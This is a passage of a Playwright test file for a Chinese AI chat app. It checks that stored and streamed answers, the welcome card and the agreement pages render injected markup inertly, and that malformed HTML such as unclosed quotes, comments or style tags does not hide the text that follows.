    // The answers start out folded, so each is opened before the inspection.
    await openAll(history)
    await expectInert(page, watch, '[data-page="pages/index/history"] .history__answer', server.url)
  })

  test('home welcome card', async ({ page, server, records }) => {
    // Here the payloads form one run of HTML, each in a paragraph of its own, with no blank lines
    // as in the Markdown corpus.
    records.setCommonInfo('机器人欢迎语', corpus.map((p) => `<p>${p.text}</p>`).join(''))
    const { watch } = await openSignedIn(page, server)
    const home = page.locator('[data-page="pages/index/index"]')
    // This word first occurs in the CSS payloads, after six other families. Seeing it shows that
    // none of the unclosed elements before it swallowed the rest.
    await expect(home.locator('.q-richtext').first()).toContainText('背景')
    await expectInert(page, watch, '[data-page="pages/index/index"] .q-richtext', server.url)
  })

  // One test is made for each agreement, from the text of its link, the title its content is
  // stored under, and the path of its page.
  for (const [link, title, path] of [
    ['《用户服务协议》', '墨澜Ai使用协议', 'pages/user/service'],
    ['《隐私政策》', '墨澜Ai隐私协议', 'pages/user/privacy'],
  ] as const) {
    test(`agreement page ${path}`, async ({ page, server, records }) => {
      records.setCommonInfo(title, corpus.map((p) => p.text).join('<br>'))
      // No account is used: the links to the agreements are on the login centre, where a fresh
      // start ends up.
      const watch = await openApp(page, server)
      await expect(page).toHaveURL(/#\/pages\/user\/index$/, { timeout: 15_000 })
      await page.getByText(link).click()
      const view = page.locator(`[data-page="${path}"] .agreement__text`)
      await expect(view).toContainText('背景')
      await expectInert(page, watch, `[data-page="${path}"] .agreement__text`, server.url)
    })
  }
})

/** Opens every answer on the history page. */
async function openAll(history: Locator): Promise<void> {
  const closed = history.getByRole('button', { name: '展开' })
  // The locator is evaluated again each time. An opened answer no longer has a button with this
  // name, so the first match is always the next closed one and the loop ends when none is left.
  while ((await closed.count()) > 0) await closed.first().click()
}

/** The corpus as the account's stored answers, each after a question that carries payloads too. */
function seedHistory(records: Records, phone: string): void {
  // The account must already exist, so callers sign in first and pass the phone number they got.
  const userId = records.userIdOf(phone)
  // The chat's welcome rows have the ids 1 to 3, and the chat drops stored messages with an id
  // it already shows; in a fresh database the first messages get those ids.
  records.addMessages(0, [
    { senderId: 0, content: '' },
    { senderId: 0, content: '' },
    { senderId: 0, content: '' },
  ])
  // Five pairs are stored in order. A message with the user's own id as sender is the question;
  // sender 999 marks the answer. The questions are the first five payloads of the corpus.
  records.addMessages(
    userId,
    CORPUS_RECORDS.flatMap((content, i) => [
      { senderId: userId, content: corpus[i].text },
      { senderId: 999, content },
    ]),
  )
}

/** A saved answer's HTML as the server gives it back, with a tag that does not end. */
const unendedArticles: Array<[string, string, string[]]> = [
  ['an unclosed quote in a p', '<p title="unclosed>后面的文字</p><p>第二段</p>', ['后面的文字', '第二段']],
  ['an unclosed quote before a closed element', '<div class="box><b>粗体</b>其后', ['粗体', '其后']],
  ['an unended comment', '<p>开头</p><!-- 注释没有结束<p>正文</p>', ['开头', '正文']],
  ['a style element that never closes', '<p>样式用 <style> 标签</p><p>下一段</p>', ['标签', '下一段']],
]

/** Raw HTML that does not end must not hide what follows it (mended: it shows as text). */
const unended: Array<[string, string, string[]]> = [
  ['an unclosed quote in a div', '<div class="box\n\n第一段文字\n\n第二段文字', ['第一段文字', '第二段文字']],
  ['an unclosed quote in a p', '<p title="a\n\n后面的文字\n\n**粗体**', ['后面的文字', '粗体']],
  [
    'an unclosed quote before a Markdown table',
    '<table class="x\n\n| 名称 | 值 |\n| --- | --- |\n| 苹果 | 3 |\n\n表后文字',
    ['苹果', '表后文字'],
  ],
  ['an unclosed comment', '<!-- 注释没有结束\n\n正文一\n\n正文二', ['正文一', '正文二']],
  ['an inline textarea', '输入框用 <textarea> 标签\n\n下一段', ['标签', '下一段']],
  ['an unclosed style block', '<style>\np { color: red }\n\n正文在此', ['正文在此']],
]

// The counterpart of the tests above: cleaning must not go so far that ordinary text after broken
// markup disappears.
test.describe('raw HTML that does not end hides no text', () => {
  test('in the streamed chat answer and on the history page', async ({ page, server, records }) => {
    server.setDocument('config-chat', chatConfig(true))
    const answers = unended.map(([, markdown]) => markdown)
    // Counts the questions seen so far and so pairs each with its answer. This works only because
    // the loop below asks them one at a time, in the order of the table.
    let asked = 0
    await answerWith(page, (msgId, ws) => {
      // A question beyond the table gets an empty answer that still ends properly, instead of
      // leaving the chat waiting.
      const text = answers[asked++] ?? ''
      for (const piece of piecesOf(text)) ws.send(reply(msgId, 4, piece))
      ws.send(reply(msgId, 6, ''))
    })
    const { phone } = await openSignedIn(page, server)
    const chat = await openChat(page)
    for (const [name, , visible] of unended) {
      await chat.getByPlaceholder('请输入问题向我提问').fill(name)
      await chat.getByRole('button', { name: '发送' }).click()
      // The next question may only be sent when this answer is complete; otherwise the last bubble
      // below could belong to another entry.
      await expect(chat.getByRole('button', { name: '发送' })).toBeVisible({ timeout: 20_000 })
      const answer = chat.locator('.ai-bubble--robot').last()
      for (const text of visible) await expect(answer, name).toContainText(text)
    }
    // The same answers as stored ones, newer than what the chat stored.
    records.addMessages(
      records.userIdOf(phone),
      answers.map((content) => ({ senderId: 999, content })),
    )
    await chat.locator('.ai-page__back').click()
    await page.getByRole('button', { name: '打开侧边导航栏' }).click()
    await page.getByRole('dialog', { name: '侧边导航栏' }).getByText('历史记录', { exact: true }).click()
    const history = page.locator('[data-page="pages/index/history"]')
    await expect(history.locator('.history__answer').first()).toBeVisible()
    await openAll(history)
    // innerText leaves out text that is not displayed, so words that exist in the markup but are
    // hidden do not count. All answers are joined because the page lists many, and the check asks
    // only whether each text is shown.
    const shown = (await history.locator('.history__answer').allInnerTexts()).join('\n')
    for (const [name, , visible] of unended) for (const text of visible) expect(shown, name).toContain(text)
  })
})

test.describe('a saved answer whose HTML does not end hides no text', () => {
  test('on the article page', async ({ page, server }) => {
    const { token } = await openSignedIn(page, server)
    // Filled in the order of the table, so ids[i] is the saved answer of entry i when the pages
    // are opened later.
    const ids: number[] = []
    for (const [name, content] of unendedArticles) {
      const saved = (await post(
        `${server.url}/api/sysArticle/add`,
        { title: `AI对话-${name}`, content, status: 16, categoryId: CATEGORY_COLLECT },
        token,
      )) as { id: number }
      ids.push(saved.id)
    }
    // The tab is opened after all entries are saved, so its list can include them.
    await page.locator('.q-tabbar__item', { hasText: '我的' }).first().click()
    const me = page.locator('[data-page="pages/me/index"]')
    const article = page.locator('[data-page="pages/detail/article"]')
    for (const [i, [name, , visible]] of unendedArticles.entries()) {
      // The card is found by the id the server returned, which does not depend on how the list is
      // sorted.
      await me.locator(`.me-list__card[data-id="${ids[i]}"] .me-list__text`).click()
      const body = article.locator('.article-page__body')
      for (const text of visible) await expect(body, name).toContainText(text)
      await article.locator('.q-navbar__back').click()
      // Waiting for the address makes sure the list is back before the next card is tapped.
      await expect(page).toHaveURL(/#\/pages\/me\/index$/)
    }
  })
})
